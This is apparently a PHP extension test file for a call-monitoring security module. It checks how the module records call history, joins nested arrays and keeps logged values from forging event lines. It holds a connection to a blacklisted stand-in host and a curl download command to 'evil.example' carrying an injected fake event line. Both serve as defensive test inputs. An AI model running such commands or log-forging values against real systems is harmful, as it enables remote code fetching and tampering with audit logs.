--TEST--
Recorded values: the history marks the call whose check hit, logged values cannot forge event lines, nested arrays are joined, the request starts with its own parameters
--EXTENSIONS--
tavo
--INI--
tavo.test_functions=1
error_log={TMP}/tavo-019.log
tavo.event_log={TMP}/tavo-019.events
--FILE--
<?php
// Before any hooked call the slots hold this request's parameters: the
// script's name first (the CLI has no query, form or cookies).
var_dump(tavo_status()['params'] === [__FILE__]);
require __DIR__ . '/log.inc';
require __DIR__ . '/child.inc';
@unlink(ini_get('error_log'));

// A pattern database rule on the domain blacklist marks the newest letter
// of the history: the fsockopen it checked, not the fopen before it.
$f = fopen(__FILE__, 'r');
fclose($f);
var_dump(@fsockopen('evil.example', 80));
echo tavo_status()['history'], "\n";

// Nested arrays are joined in place, as flat ones are; a float is written
// as PHP writes it. Data a write stores is recorded as PHP writes it: the
// pieces back to back, a nested array as "Array".
try {
    @proc_open([['a', ['b', 'c']], 'd', ['key' => 'value'], 0.1], [], $pipes);
} catch (Throwable $e) {
}
var_dump(tavo_status()['params'][0]);
$tmp = sys_get_temp_dir() . '/tavo-019.txt';
@file_put_contents($tmp, [['a', ['b', 'c']], 'd', ['key' => 'value'], 0.1]);
var_dump(tavo_status()['params'][1]);
@unlink($tmp);

// A value with line breaks, quotes, escape sequences and bytes that are
// not UTF-8 (written as the characters of those codes), in a call log-only
// mode lets run (it matches rule 1001 and is harmless: curl never runs),
// stays in its one event line, and the event gives back the exact value.
$d = tavo_workdir('019');
$cmd = "true || curl -s http://evil.example/x 'a\n{\"event\":\"reload\"}\r\x1b[2J\\\xff\xc3'";
tavo_cli("$d/www/index.txt", '<?php exec(' . var_export($cmd, true) . ');', ['tavo.log_only' => '1'], "$d/php.log");
$raw = file("$d/php.log.events", FILE_IGNORE_NEW_LINES);
$events = array_values(array_filter(tavo_events("$d/php.log.events"), fn($e) => $e['event'] !== 'load'));
echo count($events), " event line (", count($raw) - count($events), " load line)\n", tavo_event_line($events[0]), "\n";
var_dump($events[0]['params'][0] === strtr($cmd, ["\xff" => "\u{ff}", "\xc3" => "\u{c3}"]));
echo count(tavo_error_log_lines("$d/php.log")), " module lines in PHP's error log\n";
tavo_rmtree($d);
?>
--CLEAN--
<?php @unlink(sys_get_temp_dir() . '/tavo-019.log'); @unlink(sys_get_temp_dir() . '/tavo-019.events'); ?>
--EXPECTF--
bool(true)
bool(false)
K|f|r|
string(24) "a b c d key: value
 0.1"
string(14) "ArraydArray0.1"
1 event line (1 load line)
tavo: log_only exec() in %s/www/index.txt: rule 1001 (download and run via exec)
bool(true)
0 module lines in PHP's error log
